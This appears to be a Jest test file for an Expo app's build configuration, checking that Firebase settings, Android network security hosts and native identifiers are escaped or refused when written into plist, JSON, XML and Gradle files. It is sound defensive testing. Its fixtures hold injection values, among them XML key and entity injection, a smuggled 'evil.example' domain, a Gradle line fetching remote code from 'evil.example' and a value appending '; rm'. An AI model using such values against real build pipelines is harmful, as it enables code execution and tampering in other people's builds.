/**
 * @jest-environment node
 */
// What the build writes into the native projects from the settings: each
// value reaches its file as exactly that value, whatever markup it holds, or
// the build stops.

import plist from '@expo/plist';
import { DOMParser } from '@xmldom/xmldom';
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

// Expo's own property-list reader and the XML parser under it, which prebuild uses too.

// eslint-disable-next-line @typescript-eslint/no-require-imports -- the plugin is CommonJS, as app.config loads it
const { networkSecurityConfig } = require('./native_security') as {
  networkSecurityConfig(hosts: string[]): string;
};

type AppConfig = typeof import('../app.config');

/** The document of an XML text; throws on any error or warning of the parser. */
function parseXml(text: string): Document {
  const fail = (message: string) => {
    throw new Error(message);
  };
  return new DOMParser({
    errorHandler: { warning: fail, error: fail, fatalError: fail },
  }).parseFromString(text, 'text/xml') as unknown as Document;
}

/** What `run` does with app.config.ts as a build with these settings loads it. */
function withAppConfig<T>(env: Record<string, string>, run: (config: AppConfig) => T): T {
  const saved = { ...process.env };
  Object.assign(process.env, env);
  try {
    let loaded: AppConfig | undefined;
    jest.isolateModules(() => {
      // eslint-disable-next-line @typescript-eslint/no-require-imports -- loaded afresh, as each build does
      loaded = require('../app.config') as AppConfig;
    });
    return run(loaded!);
  } finally {
    for (const name of Object.keys(process.env)) if (!(name in saved)) delete process.env[name];
    Object.assign(process.env, saved);
  }
}

// Markup that would add a key, close the file or open an entity if written as it is.
const injected = {
  EXPO_PUBLIC_FIREBASE_IOS_CLIENT_ID: '1-a</string><key>injected</key><string>x',
  EXPO_PUBLIC_FIREBASE_IOS_API_KEY: 'AIza&amp;"quoted" \'single\'',
  EXPO_PUBLIC_FIREBASE_SENDER_ID: '1]]><!-- -->',
  EXPO_PUBLIC_FIREBASE_PROJECT_ID: '<!DOCTYPE x [<!ENTITY e "boom">]>&e;',
  EXPO_PUBLIC_FIREBASE_STORAGE_BUCKET: '</dict></plist>',
  EXPO_PUBLIC_FIREBASE_IOS_APP_ID: '1:2:ios:3"}, "injected": {"',
  EXPO_PUBLIC_FIREBASE_ANDROID_APP_ID: '1:2:android:3"}, "injected": {"',
  EXPO_PUBLIC_FIREBASE_ANDROID_API_KEY: '\\"\u2028</script>',
};

describe('the Firebase files', () => {
  let dir: string;
  beforeEach(() => {
    dir = mkdtempSync(join(tmpdir(), 'tamberlo-firebase-'));
  });
  afterEach(() => rmSync(dir, { recursive: true, force: true }));

  it('carry every value exactly, markup included, and no key of its own', () => {
    const files = withAppConfig(injected, (config) => config.writeFirebaseFiles(dir));
    const text = readFileSync(files.ios, 'utf8');
    // A well-formed property list: an XML parser reads it without a complaint.
    expect(parseXml(text).getElementsByTagName('key')).toHaveLength(8);
    expect(plist.parse(text)).toEqual({
      CLIENT_ID: injected.EXPO_PUBLIC_FIREBASE_IOS_CLIENT_ID,
      API_KEY: injected.EXPO_PUBLIC_FIREBASE_IOS_API_KEY,
      GCM_SENDER_ID: injected.EXPO_PUBLIC_FIREBASE_SENDER_ID,
      PLIST_VERSION: '1',
      BUNDLE_ID: 'br.edu.tamberlo.app01',
      PROJECT_ID: injected.EXPO_PUBLIC_FIREBASE_PROJECT_ID,
      STORAGE_BUCKET: injected.EXPO_PUBLIC_FIREBASE_STORAGE_BUCKET,
      GOOGLE_APP_ID: injected.EXPO_PUBLIC_FIREBASE_IOS_APP_ID,
    });
    const android = JSON.parse(readFileSync(files.android, 'utf8'));
    expect(Object.keys(android)).toEqual(['project_info', 'client', 'configuration_version']);
    expect(android.project_info).toEqual({
      project_number: injected.EXPO_PUBLIC_FIREBASE_SENDER_ID,
      project_id: injected.EXPO_PUBLIC_FIREBASE_PROJECT_ID,
      storage_bucket: injected.EXPO_PUBLIC_FIREBASE_STORAGE_BUCKET,
    });
    expect(android.client[0].client_info.mobilesdk_app_id).toBe(
      injected.EXPO_PUBLIC_FIREBASE_ANDROID_APP_ID,
    );
    expect(android.client[0].api_key).toEqual([
      { current_key: injected.EXPO_PUBLIC_FIREBASE_ANDROID_API_KEY },
    ]);
  });

  it('stop the build on a character a property list cannot carry', () => {
    expect(() =>
      withAppConfig({ EXPO_PUBLIC_FIREBASE_IOS_CLIENT_ID: 'a\u0001b' }, (config) =>
        config.writeFirebaseFiles(dir),
      ),
    ).toThrow(/CLIENT_ID/);
  });
});

describe("Android's network security config", () => {
  it('names each host as one domain, whatever markup it holds', () => {
    const hosts = ['portal.escola.br', 'a"/><domain>evil.example</domain><x a="', "b'&c<d>"];
    const domains = parseXml(networkSecurityConfig(hosts)).getElementsByTagName('domain');
    expect(Array.from({ length: domains.length }, (_, i) => domains[i]!.textContent)).toEqual(
      hosts,
    );
  });
});

// Prebuild writes these into Gradle (applicationId), the manifest, the Xcode
// project and Info.plist as they are, so they are refused unless they are
// identifiers of their kind, in every profile.
describe('the native identifiers', () => {
  const defaultExport = (env: Record<string, string>) => () =>
    withAppConfig({ TAMBERLO_BUILD_PROFILE: 'development', ...env }, (config) =>
      config.default({ config: {} } as Parameters<AppConfig['default']>[0]),
    );

  it.each([
    ['EXPO_PUBLIC_ANDROID_PACKAGE', "br.edu.x'\n    evil 'y"],
    ['EXPO_PUBLIC_ANDROID_PACKAGE', 'br.edu.x"; apply from: "http://evil.example/x.gradle'],
    ['EXPO_PUBLIC_ANDROID_PACKAGE', 'br.edu.x</string>'],
    ['EXPO_PUBLIC_ANDROID_PACKAGE', 'tamberlo'],
    ['EXPO_PUBLIC_FIREBASE_IOS_BUNDLE_ID', 'br.edu.x</string><key>a</key><string>'],
    ['EXPO_PUBLIC_FIREBASE_IOS_BUNDLE_ID', 'br.edu.x; rm'],
  ])('%s %j stops the build', (name, value) => {
    expect(defaultExport({ [name]: value })).toThrow(name);
  });
});
